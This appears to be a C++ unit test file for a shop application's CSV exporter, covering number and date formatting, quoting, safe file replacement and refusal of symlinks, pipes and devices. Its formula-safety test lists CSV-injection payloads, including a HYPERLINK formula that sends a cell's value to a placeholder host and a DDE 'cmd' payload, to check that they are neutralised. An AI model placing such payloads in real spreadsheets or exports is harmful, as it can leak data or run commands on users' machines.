// The CSV writer and the text forms of every export: the exact bytes, the refusal of a ragged
// row before any file is touched, and a failed write that leaves nothing behind.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <sstream>

#include "export/csv.h"
#include "export/text_forms.h"
#include "services/csv_io/import_frame.h"
#include "support/shop_fixture.h"

namespace tdm::testing {
namespace {

using namespace exports;

// Binary mode keeps the bytes as they are on disk. A file that cannot be opened reads as empty
// text.
std::string read_file(const std::filesystem::path& path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
}

TEST(TextForms, money_quantities_and_dates) {
    // Amounts are hundredths, written with two decimals or none: 12340 gives 123.40 but 12300
    // gives 123. For -5 the whole part is 0 and cannot carry the sign. INT64_MIN has no positive
    // counterpart in 64 bits, so simply negating it would overflow.
    const std::pair<std::int64_t, const char*> paisa[] = {{12345, "123.45"}, {-12345, "-123.45"},
                                                          {12340, "123.40"}, {12300, "123"},
                                                          {5, "0.05"},       {-5, "-0.05"},
                                                          {0, "0"},          {INT64_MIN, "-92233720368547758.08"}};
    for (const auto& [value, text] : paisa) EXPECT_EQ(paisa_text(value), text) << value;
    // Thousandths drop their trailing zeros one by one, unlike money: 1250 gives 1.25 and 1500
    // gives 1.5.
    const std::pair<std::int64_t, const char*> milli[] =
        {{1500, "1.5"},   {1250, "1.25"}, {2000, "2"},
         {1, "0.001"},    {10, "0.01"},   {-2500, "-2.5"},
         {-250, "-0.25"}, {0, "0"},       {INT64_MIN, "-9223372036854775.808"}};
    for (const auto& [value, text] : milli) EXPECT_EQ(milli_text(value), text) << value;
    struct Date {
        const char* date;
        const char* format;
        const char* text;
    };
    // Text that does not begin with a YYYY-MM-DD date comes back unchanged, an unknown format
    // gives DD-MM-YYYY, and a time after the date is dropped. In the last row a two-byte character
    // starts at the tenth byte, where the day's second digit belongs, so cutting after ten bytes
    // would split it.
    const Date dates[] = {
        {"2026-03-09", "DD/MM/YYYY", "09/03/2026"},
        {"2026-03-09", "MM/DD/YYYY", "03/09/2026"},
        {"2026-03-09", "YYYY-MM-DD", "2026-03-09"},
        {"2026-03-09", "DD-MM-YYYY", "09-03-2026"},
        {"2026-03-09", "weird", "09-03-2026"},
        {"2026-03-09T10:15:00Z", "DD/MM/YYYY", "09/03/2026"},
        {"09-03-2026", "DD/MM/YYYY", "09-03-2026"},
        {"2026/03/09", "DD/MM/YYYY", "2026/03/09"},
        {"", "DD/MM/YYYY", ""},
        {"2026-3-9", "DD/MM/YYYY", "2026-3-9"},
        {"2026-03-0\xD9\x85", "DD/MM/YYYY", "2026-03-0\xD9\x85"},
    };
    for (const auto& d : dates) EXPECT_EQ(regional_date_text(d.date, d.format), d.text) << d.date << " " << d.format;
}

TEST(CsvWriter, quotes_only_what_needs_it_and_ends_every_record_with_a_line_feed) {
    // A comma, a quote, a line feed or a carriage return calls for quoting, and a quote inside is
    // doubled; spaces at the ends do not.
    const auto bytes =
        csv_bytes({"a", "b"},
                  {{"plain", "has,comma"}, {"say \"hi\"", "two\nlines"}, {"  spaces  ", "cr\rhere"}, {"", ""}});
    ASSERT_TRUE(bytes);
    EXPECT_EQ(*bytes, "\xEF\xBB\xBF"
                      "a,b\n"
                      "plain,\"has,comma\"\n"
                      "\"say \"\"hi\"\"\",\"two\nlines\"\n"
                      "  spaces  ,\"cr\rhere\"\n"
                      ",\n");
    // A record that would produce no bytes at all is written as "" so it is no blank line.
    EXPECT_EQ(*csv_bytes({"only"}, {{""}, {"x"}}), "\xEF\xBB\xBF"
                                                   "only\n\"\"\nx\n");
}

TEST(CsvWriter, a_text_a_spreadsheet_would_run_gets_one_apostrophe_and_imports_back_unchanged) {
    // A leading minus alone does not decide: -2+3 gets the apostrophe, the plain number -123.45
    // does not. '=already gets a second one, so that taking one off restores it, while 'quoted'
    // stays as it is because no formula start follows its apostrophe.
    const std::pair<const char*, const char*> cases[] = {
        {"=HYPERLINK(\"http://x/?a=\"&A1,\"click\")", "'=HYPERLINK(\"http://x/?a=\"&A1,\"click\")"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"-2+3", "'-2+3"},
        {"\tTab", "'\tTab"},
        {"\rReturn", "'\rReturn"},
        {"+923001234567", "'+923001234567"},
        {"'=already", "''=already"},
        {"-123.45", "-123.45"},
        {"12.34%", "12.34%"},
        {"-0.05", "-0.05"},
        {"Ali's shop", "Ali's shop"},
        {"'quoted'", "'quoted'"},
        {"", ""},
    };
    for (const auto& [cell, written] : cases) {
        EXPECT_EQ(formula_safe_cell(cell), written) << cell;
        EXPECT_EQ(formula_safe_cell_removed(written), cell) << cell;
    }

    std::vector<CsvRecord> rows;
    for (const auto& [cell, written] : cases) rows.push_back({"x", cell});
    const auto bytes = csv_bytes({"name", "address"}, rows);
    ASSERT_TRUE(bytes);
    // The apostrophe is added before the CSV quoting, so it stands inside the opening quote, and
    // the cell's own quotes are doubled.
    EXPECT_NE(bytes->find("\"'=HYPERLINK(\"\"http"), std::string::npos) << *bytes;
    const auto read = csv_io::read_import_text(*bytes);
    ASSERT_TRUE(read);
    ASSERT_EQ(read->size(), rows.size());
    for (std::size_t i = 0; i < rows.size(); ++i) EXPECT_EQ((*read)[i].cell("address"), rows[i][1]);
}

TEST(CsvWriter, a_ragged_row_is_an_internal_fault_that_touches_no_file) {
    TempDir dir;
    const auto path = dir.path() / "out.csv";
    // The old content would be lost if the file were opened for writing before the second row, one
    // cell under two headers, was noticed.
    std::ofstream(path) << "old";
    auto written = write_csv_file(path, {"a", "b"}, {{"1", "2"}, {"3"}});
    ASSERT_FALSE(written);
    EXPECT_EQ(to_api_error(written.error()).code, "internal");
    EXPECT_EQ(written.error().detail().rfind("csv: ", 0), 0u);
    EXPECT_EQ(read_file(path), "old");
}

TEST(CsvWriter, replaces_a_file_whole_and_a_failed_write_leaves_nothing_behind) {
    TempDir dir;
    const auto path = dir.path() / "out.csv";
    // Longer than the new content, so writing over it without truncating would leave its tail
    // behind.
    std::ofstream(path) << "an older and much longer content";
    auto written = write_csv_file(path, {"n"}, {{"1"}, {"2"}});
    ASSERT_TRUE(written);
    EXPECT_EQ(*written, 2);
    EXPECT_EQ(read_file(path), "\xEF\xBB\xBF"
                               "n\n1\n2\n");

    // A folder that does not exist, an empty path, and a path that ends in a separator and so
    // names no file.
    for (const auto& bad : {dir.path() / "missing" / "x.csv", std::filesystem::path(""), dir.path() / ""}) {
        auto refused = write_csv_file(bad, {"n"}, {{"1"}});
        ASSERT_FALSE(refused) << bad;
        EXPECT_EQ(to_api_error(refused.error()).messageKey, "errors.exportFailed") << bad;
    }
    // The target is a folder: the rename fails and the staged copy is removed.
    std::filesystem::create_directory(dir.path() / "folder.csv");
    EXPECT_FALSE(write_csv_file(dir.path() / "folder.csv", {"n"}, {{"1"}}));
    // Folder listings come in no fixed order, hence the sort. A staged copy left behind would
    // appear as a third name.
    std::vector<std::string> left;
    for (const auto& e : std::filesystem::directory_iterator(dir.path())) left.push_back(e.path().filename().string());
    std::sort(left.begin(), left.end());
    EXPECT_EQ(left, (std::vector<std::string>{"folder.csv", "out.csv"}));
}

TEST(CsvWriter, writes_only_regular_files_and_never_through_what_a_path_names) {
    TempDir dir;
    namespace fs = std::filesystem;
    const auto real = dir.path() / "real.csv";
    std::ofstream(real) << "kept";
    fs::create_symlink(real, dir.path() / "link.csv");
    ASSERT_EQ(::mkfifo((dir.path() / "pipe.csv").c_str(), 0600), 0);
    std::string with_nul = (dir.path() / "cut.csv").string();
    // Puts a zero byte before ".csv", so a system call would take the path to end at "cut". The
    // length argument is needed, as the literal alone would make an empty string.
    with_nul.insert(with_nul.size() - 4, std::string("\0", 1));

    const fs::path refused[] = {dir.path() / "link.csv", dir.path() / "pipe.csv", fs::path(with_nul), "/dev/null",
                                "/dev/full"};
    for (const auto& target : refused) {
        auto written = write_csv_file(target, {"n"}, {{"1"}});
        ASSERT_FALSE(written) << target;
        EXPECT_EQ(to_api_error(written.error()).messageKey, "errors.exportFailed") << target;
    }
    // A rename would have put a regular file in place of the link, the pipe or the device, and a
    // plain open would have written through the link into real.csv. These checks rule out both.
    EXPECT_TRUE(fs::is_symlink(dir.path() / "link.csv"));
    EXPECT_TRUE(fs::is_fifo(dir.path() / "pipe.csv"));
    EXPECT_TRUE(fs::is_character_file("/dev/null"));
    EXPECT_EQ(read_file(real), "kept");
    std::vector<std::string> left;
    for (const auto& e : fs::directory_iterator(dir.path())) left.push_back(e.path().filename().string());
    std::sort(left.begin(), left.end());
    EXPECT_EQ(left, (std::vector<std::string>{"link.csv", "pipe.csv", "real.csv"}));

    ASSERT_TRUE(write_csv_file(real, {"n"}, {{"1"}}));
    struct stat info {};
    ASSERT_EQ(::stat(real.c_str(), &info), 0);
    // The mask leaves the permission bits: only the owner may read or write the exported file.
    EXPECT_EQ(info.st_mode & 0777, 0600u);
}

}  // namespace
}  // namespace tdm::testing
